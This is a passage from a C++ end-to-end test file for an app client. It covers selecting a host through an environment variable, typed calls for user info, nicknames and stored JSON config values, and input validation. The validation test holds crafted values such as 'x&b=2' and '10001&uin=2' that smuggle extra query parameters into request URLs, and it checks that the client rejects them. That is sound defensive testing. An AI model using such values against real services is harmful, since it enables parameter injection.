    vantu::test::SetThisProcessEnvironment("VANTU_HOST", "Vantu_999998");
    auto fromEnvironment = vantu::app::AppClient::Open({"5_client", std::nullopt});
    vantu::test::SetThisProcessEnvironment("VANTU_HOST", "");
    ASSERT_FALSE(fromEnvironment);
    EXPECT_EQ(fromEnvironment.error().result, VANTU_HOST_NOT_RUNNING);
    EXPECT_TRUE(Holds(fromEnvironment.error().message, "Vantu_999998 (named by VANTU_HOST)"));
}

TEST_F(AppClientTest, VantuHostChoosesAmongSeveralLiveHosts) {
    HostSession first(m_dir);
    HostSession second(m_dir);
    ASSERT_FALSE(first.endpoint().empty()) << first.process().Error();
    ASSERT_FALSE(second.endpoint().empty()) << second.process().Error();
    EXPECT_EQ(vantu::app::AppClient::Open({"5_client", std::nullopt}).error().result, VANTU_NO_HOST);
    vantu::test::SetThisProcessEnvironment("VANTU_HOST", second.endpoint());
    auto client = vantu::app::AppClient::Open({"5_client", std::nullopt});
    vantu::test::SetThisProcessEnvironment("VANTU_HOST", "");
    ASSERT_TRUE(client) << client.error().message;
    EXPECT_EQ((*client)->HostEndpoint(), second.endpoint());
    EXPECT_EQ(first.Quit(), 0);
    EXPECT_EQ(second.Quit(), 0);
}

// The typed calls, and the one convention for stored values: a value is
// stored as its JSON text, so the raw reply is JSON and every binding reads
// what another stored.
TEST_F(AppClientTest, TypedCallsBuildTheirRequestsAndReadTheirReplies) {
    ASSERT_TRUE(StartHostAndClient());

    const vantu::app::Expected<vantu::app::UserInfo> info = m_client->GetInfo();
    ASSERT_TRUE(info) << info.error().message;
    EXPECT_EQ(info->key, "3f9a1c7e5b2d4086a1e9c3b7d5f20e48");
    EXPECT_EQ(info->longnickname, "Ada Quill, at the front desk");
    EXPECT_EQ(info->uin, "10001");
    // getinfo's own uin is what the user calls take.
    EXPECT_EQ(*m_client->Nickname(info->uin), "Ada Quill");
    EXPECT_EQ(*m_client->Nickname(10002u), "Sam \"Sparky\" Ortiz");
    EXPECT_EQ(*m_client->Nickname(7u), "");
    ASSERT_TRUE(m_client->OpenChat(10003u));
    EXPECT_TRUE(m_host->process().WaitForOutput("chat 10003"));

    const std::vector<std::pair<std::string, std::string>> stored = {
        {"units", "metric"}, {"quoted", "say \"hi\" \\ bye\n\ttab"}, {"empty", ""}, {"utf8", "Zo\xC3\xAB"},
        {"equals", "a=b"},
    };
    std::vector<vantu::app::AppClient::Field> fields;
    std::vector<std::string_view> names;
    for (const auto& [name, value] : stored) {
        fields.emplace_back(name, value);
        names.emplace_back(name);
    }
    const vantu::app::Expected<bool> set = m_client->Set(fields);
    ASSERT_TRUE(set) << set.error().message;
    EXPECT_TRUE(*set);
    names.emplace_back("never");
    const auto read = m_client->Get(names);
    ASSERT_TRUE(read) << read.error().message;
    for (std::size_t i = 0; i < stored.size(); ++i) {
        EXPECT_EQ((*read)[i], std::optional<std::string>(stored[i].second)) << stored[i].first;
    }
    EXPECT_EQ(read->back(), std::nullopt);
    EXPECT_EQ(*m_client->Request("app://v/a/getappconfig.fun?field=units", 30s),
              "{\"succeed\":true,\"units\":\"metric\"}");

    // Values stored raw: JSON reads back as its text, anything else is no
    // value these calls stored.
    ASSERT_EQ(*m_client->Request("app://v/a/setappconfig.fun?scale=42&plain=hi", 30s), "{\"succeed\":true}");
    EXPECT_EQ(*m_client->Get("scale"), std::optional<std::string>("42"));
    const auto plain = m_client->Get("plain");
    ASSERT_FALSE(plain);
    EXPECT_EQ(plain.error().result, VANTU_BAD_REPLY);
    EXPECT_TRUE(Holds(plain.error().message, "is not JSON"));
    EXPECT_EQ(m_host->Quit(), 0);
}

TEST_F(AppClientTest, TypedCallsRefuseWhatTheUrlCannotCarryBeforeSendingAnything) {
    ASSERT_TRUE(StartHostAndClient());
    const struct {
        const char* what;
        vantu::app::Error error;
        const char* reason;
    } cases[] = {
        {"& in a value", m_client->Set({{"a", "x&b=2"}}).error(), "'&'"},
        {"= in a name", m_client->Set({{"a=b", "1"}}).error(), "'='"},
        {"& in a name", m_client->Set({{"a&b", "1"}}).error(), "'&'"},
        {"empty name", m_client->Set({{"", "1"}}).error(), "must not be empty"},
        {"NUL in a value", m_client->Set({{"a", std::string_view("x\0tail", 6)}, {"b", "y"}}).error(), "NUL"},
        {"NUL in a name", m_client->Get(std::string_view("a\0b", 3)).error(), "NUL"},
        {"& in a read name", m_client->Get("a&field=b").error(), "'&'"},
        {"empty read name", m_client->Get("").error(), "must not be empty"},
        {"& in a user number", m_client->Nickname("10001&uin=2").error(), "'&'"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(c.error.result, VANTU_INVALID_ARGUMENT) << c.what;
        EXPECT_NE(c.error.message.find(c.reason), std::string::npos) << c.what << ": " << c.error.message;
    }
    // Nothing of them was stored.
    EXPECT_EQ(*m_client->Request("app://v/a/getappconfig.fun?field=b", 30s), "{\"succeed\":false}");
    EXPECT_EQ(m_host->Quit(), 0);
}

}  // namespace
}  // namespace vantu::e2e
